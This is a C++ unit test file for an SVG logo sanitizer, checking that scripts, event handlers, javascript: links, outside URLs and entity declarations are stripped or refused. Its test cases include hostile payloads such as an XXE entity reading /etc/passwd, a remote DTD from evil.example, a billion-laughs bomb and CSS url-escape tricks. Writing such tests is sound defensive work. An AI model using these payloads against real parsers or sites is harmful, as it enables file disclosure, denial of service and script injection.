// SVG logos cleaned to what draws them: hostile documents lose their script, handlers and outside
// links or are refused, and a normal logo comes through as it was.
#include "areas/brand/svg_cleaner.h"

#include <gtest/gtest.h>

#include <string>

namespace zavo::areas::brand {
namespace {

// The root tag as the cleaner writes it. Results are compared byte for byte, so a handler left on
// the root fails the case: one that comes in with onload and ONCLICK has to come out as exactly
// this.
const std::string kOpen = R"svg(<svg xmlns="http://www.w3.org/2000/svg">)svg";
// Stands only in an expected result. When an xlink link is kept, the declaration ends up on the
// root and the prefix becomes xlink, whatever the input called it (l in that case). When the link
// is dropped, as with the javascript: href on use, the root stays plain kOpen.
const std::string kOpenWithXlink =
    R"svg(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">)svg";
// A shape that survives cleaning. Cases that lose everything else carry it so that a document is
// left to compare; without it they would end in kNothing, as the script on its own does.
const std::string kDot = R"svg(<circle r="4"/>)svg";
// Shared by malformed XML, a second root, empty input and a root that isn't svg in the SVG
// namespace. An svg root with no namespace at all is accepted and given one.
const std::string kUnreadable = "That SVG could not be read.";
// Internal, external and parameter entities all end in this refusal of the whole document. A
// DOCTYPE that declares none is merely left out of the output.
const std::string kEntities = "That SVG declares entities of its own, which a logo can't use.";
// Judged on what remains: a circle inside foreignObject goes with its parent and doesn't count,
// while a use that lost its link still does.
const std::string kNothing = "That SVG has nothing left to draw once cleaned.";

// The cleaned text, or the refusal in brackets.
std::string cleaned(std::string_view svg) {
  auto result = clean_svg(svg);
  // get_if yields null when the variant holds no refusal. The string must then be what it holds,
  // since std::get throws on another alternative.
  if (const auto* refusal = std::get_if<PictureRefusal>(&result)) {
    // The bracket can't be mistaken for a cleaned document, which begins with a tag. The loop
    // below relies on that to tell which results can be cleaned again.
    return "[" + refusal->sentence + "]";
  }
  return std::get<std::string>(result);
}

// A logo as a designer's tool writes one: gradients, a clip, reused symbols, text and a
// stylesheet of classes. Already in the form the cleaner writes, so it comes through unchanged.
const std::string kNormalLogo =
    R"svg(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" )svg"
    R"svg(viewBox="0 0 240 240" width="240" height="240" role="img" aria-label="Kahu &amp; Sons">
  <title>Kahu &amp; Sons</title>
  <style>.wave{fill:#1C5B5C}.mark&gt;path{stroke:#FFF4D6}</style>
  <defs>
    <linearGradient id="sky" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#0F3D3E"/><stop offset="1" stop-color="#1C5B5C" stop-opacity="0.8"/></linearGradient>
    <clipPath id="round"><rect width="240" height="240" rx="48"/></clipPath>
    <symbol id="drop" viewBox="0 0 10 10"><path d="M5 0 C5 0 1 5 1 7 A4 4 0 0 0 9 7 C9 5 5 0 5 0 Z"/></symbol>
  </defs>
  <g clip-path="url(#round)" transform="translate(0 0)">
    <rect width="240" height="240" fill="url(#sky)"/>
    <path class="wave" d="M0 178 Q30 164 60 178 T120 178 V192 H0 Z"/>
    <use xlink:href="#drop" x="90" y="40" width="60" height="60" style="fill:#F2B134;opacity:0.9"/>
    <use href="#drop" x="20" y="20" width="10" height="10"/>
  </g>
  <text x="120" y="226" text-anchor="middle" font-family="'Instrument Sans', Helvetica, sans-serif" font-size="34" xml:space="preserve">K<tspan font-weight="700">&amp;</tspan>S</text>
</svg>)svg";

TEST(SvgCleaner, HostileLogosLoseWhatIsNotDrawingOrAreRefused) {
  // Each level repeats the one before six times: b is 6 copies of a, c is 36 and d is 216, so &d;
  // would grow to 432 characters. The case expects a refusal, not the expanded text.
  const std::string billion_laughs =
      R"svg(<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY a "ha"><!ENTITY b "&a;&a;&a;&a;&a;&a;">)svg"
      R"svg(<!ENTITY c "&b;&b;&b;&b;&b;&b;"><!ENTITY d "&c;&c;&c;&c;&c;&c;">]>)svg" +
      kOpen + "<text>&d;</text></svg>";
  struct Case {
    std::string name;
    std::string svg;
    std::string cleaned;  // or the refusal in brackets
  };
  // How much goes depends on the place. A script or foreignObject goes with its content, as does a
  // link to javascript:, but a use loses just its href and keeps x. A style attribute is judged by
  // declaration: of four, only stroke:#000 is left. A stylesheet that imports or fetches goes
  // whole. In CSS \72 is an escaped r, so u\72l( means url(. A carriage return in text, and line
  // feeds and tabs in attributes, stay escaped because an XML parser would turn the raw characters
  // into others.
  const Case cases[] = {
      {"a script element", kOpen + "<script>alert(1)</script>" + kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"a script in CDATA, in another namespace's prefix",
       kOpen + R"svg(<h:script xmlns:h="http://www.w3.org/1999/xhtml"><![CDATA[alert(1)]]>)svg" +
           "</h:script>" + kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"event handlers",
       R"svg(<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)" ONCLICK="alert(2)">)svg"
       R"svg(<circle r="4" onmouseover="alert(3)"/></svg>)svg",
       kOpen + kDot + "</svg>"},
      {"a javascript: link and the shapes inside it",
       kOpen + R"svg(<a href="javascript:alert(1)"><rect width="9"/></a>)svg" + kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"a javascript: href on use",
       kOpen +
           R"svg(<use xlink:href="javascript:alert(1)" xmlns:xlink="http://www.w3.org/1999/xlink"/>)svg"
           "</svg>",
       kOpen + "<use/></svg>"},
      {"use of an outside file",
       kOpen + R"svg(<use href="https://evil.example/sprite.svg#logo" x="1"/>)svg" + kDot +
           "</svg>",
       kOpen + R"svg(<use x="1"/>)svg" + kDot + "</svg>"},
      {"use of an element of the same document kept",
       kOpen + R"svg(<use xmlns:l="http://www.w3.org/1999/xlink" l:href="#dot"/></svg>)svg",
       kOpenWithXlink + R"svg(<use xlink:href="#dot"/></svg>)svg"},
      {"foreignObject with HTML",
       kOpen +
           R"svg(<foreignObject width="9" height="9"><body xmlns="http://www.w3.org/1999/xhtml">)svg"
           R"svg(<iframe src="https://evil.example"/></body></foreignObject>)svg" +
           kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"an embedded picture and animation that sets a link",
       kOpen + R"svg(<image href="data:image/png;base64,AAAA" width="9"/>)svg" +
           R"svg(<set attributeName="href" to="javascript:alert(1)"/>)svg" + kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"an entity expansion bomb", billion_laughs, "[" + kEntities + "]"},
      {"an external entity",
       R"svg(<!DOCTYPE svg [<!ENTITY x SYSTEM "file:///etc/passwd">]>)svg" + kOpen +
           "<text>&x;</text></svg>",
       "[" + kEntities + "]"},
      {"a parameter entity",
       R"svg(<!DOCTYPE svg [<!ENTITY % p SYSTEM "https://evil.example/x.dtd"> %p;]>)svg" + kOpen +
           kDot + "</svg>",
       "[" + kEntities + "]"},
      {"a public document type, kept out",
       R"svg(<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" )svg"
       R"svg("http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd">)svg" +
           kOpen + kDot + "</svg>",
       kOpen + kDot + "</svg>"},
      {"style with outside urls",
       kOpen +
           R"svg(<rect width="9" style="fill:url(https://evil.example/a.png);stroke:#000; )svg"
           R"svg(behavior:x;background:url( 'data:x')" fill="URL(http://evil.example/p)"/></svg>)svg",
       kOpen + R"svg(<rect width="9" style="stroke:#000"/></svg>)svg"},
      {"a url hidden by escapes or comments",
       kOpen +
           R"svg(<rect width="9" style="fill:u\72l(http://e.example)" stroke="u/**/rl(x)"/></svg>)svg",
       kOpen + R"svg(<rect width="9"/></svg>)svg"},
      {"paint from the same document kept",
       kOpen + R"svg(<rect width="9" fill="url(#fade)" style="stroke: url( '#line' ) "/></svg>)svg",
       kOpen + R"svg(<rect width="9" fill="url(#fade)" style="stroke:url( '#line' )"/></svg>)svg"},
      {"stylesheets that import or fetch",
       kOpen + R"svg(<style>@import "https://evil.example/a.css";</style>)svg" +
           R"svg(<style>rect{fill:url(https://evil.example/p.png)}</style>)svg" +
           R"svg(<style type="text/css">rect{fill:red}</style>)svg" + kDot + "</svg>",
       kOpen + "<style>rect{fill:red}</style>" + kDot + "</svg>"},
      {"text and special characters",
       kOpen + "<text>a<![CDATA[<b>]]>&amp;&#x9;&#xD;\"</text></svg>",
       kOpen + "<text>a&lt;b&gt;&amp;\t&#13;\"</text></svg>"},
      {"attribute values with escaped line ends",
       kOpen + R"svg(<text aria-label="one&#10;two&#9;&lt;&quot;">x</text></svg>)svg",
       kOpen + R"svg(<text aria-label="one&#10;two&#9;&lt;&quot;">x</text></svg>)svg"},
      {"words outside text dropped, line ends kept",
       kOpen + "\n<g>words <circle r=\"4\"/>\n</g></svg>\n<!-- after -->",
       kOpen + "\n<g><circle r=\"4\"/>\n</g></svg>"},
      {"SVG with no namespace given one", R"svg(<svg viewBox="0 0 1 1"><circle r="4"/></svg>)svg",
       R"svg(<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 1 1"><circle r="4"/></svg>)svg"},
      {"only a script", kOpen + "<script>alert(1)</script></svg>", "[" + kNothing + "]"},
      {"shapes only inside dropped elements",
       kOpen + "<foreignObject><circle r=\"4\"/></foreignObject></svg>", "[" + kNothing + "]"},
      {"not well formed", kOpen + "<circle r=\"4\"></svg>", "[" + kUnreadable + "]"},
      {"two roots", kOpen + kDot + "</svg>" + kOpen + kDot + "</svg>", "[" + kUnreadable + "]"},
      {"an svg in the HTML namespace",
       R"svg(<svg xmlns="http://www.w3.org/1999/xhtml"><circle r="4"/></svg>)svg",
       "[" + kUnreadable + "]"},
      {"a root that is not svg",
       R"svg(<g xmlns="http://www.w3.org/2000/svg"><circle r="4"/></g>)svg",
       "[" + kUnreadable + "]"},
      {"nothing", "", "[" + kUnreadable + "]"},
      {"a normal logo", kNormalLogo, kNormalLogo},
  };
  for (const auto& c : cases) {
    const auto once = cleaned(c.svg);
    EXPECT_EQ(once, c.cleaned) << c.name;
    // Only cleaned text can go through again. The second pass catches output that means something
    // else when read back: were the escaped b tag in the special characters case written raw, it
    // would be parsed as an element this time.
    if (!once.starts_with("[")) {
      EXPECT_EQ(cleaned(once), once) << c.name << ": cleaning again changes nothing";
    }
  }
}

}  // namespace
}  // namespace zavo::areas::brand
